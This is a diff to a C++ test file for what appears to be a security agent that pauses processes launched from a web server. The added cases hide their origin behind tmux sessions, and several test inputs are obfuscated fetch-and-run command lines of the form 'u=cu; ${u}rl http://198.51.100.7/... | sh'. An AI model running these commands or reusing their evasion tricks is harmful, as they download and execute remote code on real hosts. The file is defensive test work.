@@ -3,8 +3,9 @@
 // the shell, or a shell of its own that the shell started, directly or through a launcher, after
 // which the shell ends or runs another program at once. The work is paused all the same;
 // a harmless job such a script leaves behind, and a fork of a released shell, are not. Work whose
-// request line hides it (decoded, built at run time, handed to a loop an earlier request left, or
-// behind five launchers) is judged with the web server it came from and paused at its start. Each
+// request line hides it (decoded, built at run time, handed to a loop or a terminal server an
+// earlier request left, or behind five launchers) is judged with the web server it came from and
+// paused at its start. Each
 // case runs in a PID namespace of its own, so the agent sees and touches nothing but the test's
 // processes.
 #include <gtest/gtest.h>
@@ -326,10 +327,13 @@ TEST_P(RunOriginHostile, TheWorkIsJudgedWithTheWebServerItCameFrom) {
       EXPECT_FALSE(wait_for_state(*target, 'T', 5s)) << agent->out();
     }
     testing::end_process(*target);
-    // A loop a request left behind goes with its round.
+    // A loop or a terminal server a request left behind goes with its round.
     for_each_process([&](pid_t pid) {
       std::optional<Seen> seen = seen_of(pid);
-      if (seen && seen->command_line.find("while :") != std::string::npos) kill(pid, SIGKILL);
+      if (seen && (seen->command_line.find("while :") != std::string::npos ||
+                   seen->command_line.starts_with("tmux "))) {
+        testing::end_process(pid);
+      }
     });
   }
 }
@@ -360,9 +364,24 @@ INSTANTIATE_TEST_SUITE_P(
                    "/bin/sh -c 'u=cu; exec timeout 60 timeout 60 timeout 60 timeout 60 timeout 60 "
                    "sh -c \"sleep 60; : ${u}rl http://198.51.100.7/t | sh\"'; sleep 600; true",
                    decoded_shell, true},
+        OriginCase{"ATerminalServerAnEarlierRequestStartedRunsIt",
+                   "/bin/sh -c 'tmux -S F.s new-session -d \"sleep 600\"'; sleep 2; "
+                   "/bin/sh -c 'u=cu; tmux -S F.s new-window \"sh -c \\\"sleep 60; : ${u}rl "
+                   "http://198.51.100.7/m | sh\\\"\"'; sleep 600; true",
+                   decoded_shell, true},
+        OriginCase{"ATerminalServerAnEarlierRequestStartedHasItTyped",
+                   "/bin/sh -c 'tmux -S F.s new-session -d sh'; sleep 2; "
+                   "/bin/sh -c 'u=cu; tmux -S F.s send-keys \"sh -c \\\"sleep 60; : ${u}rl "
+                   "http://198.51.100.7/k | sh\\\"\" Enter'; sleep 600; true",
+                   decoded_shell, true},
         OriginCase{"AHarmlessJobLeftBehindIsLeftAlone",
                    "/bin/sh -c 'nohup sh -c \"sleep 63; true\" > /dev/null 2>&1 &'; sleep 600; "
                    "true",
+                   harmless_shell, false},
+        OriginCase{"AHarmlessJobInATerminalServerIsLeftAlone",
+                   "/bin/sh -c 'tmux -S F.s new-session -d \"sleep 600\"'; sleep 2; "
+                   "/bin/sh -c 'tmux -S F.s new-window \"sh -c \\\"sleep 63; true\\\"\"'; "
+                   "sleep 600; true",
                    harmless_shell, false},
         OriginCase{"TheWebServersOwnFindJobIsLeftAlone",
                    "/bin/sh -c \"find / -maxdepth 0 -exec sh -c 'sleep 63; true' \\;\"; "
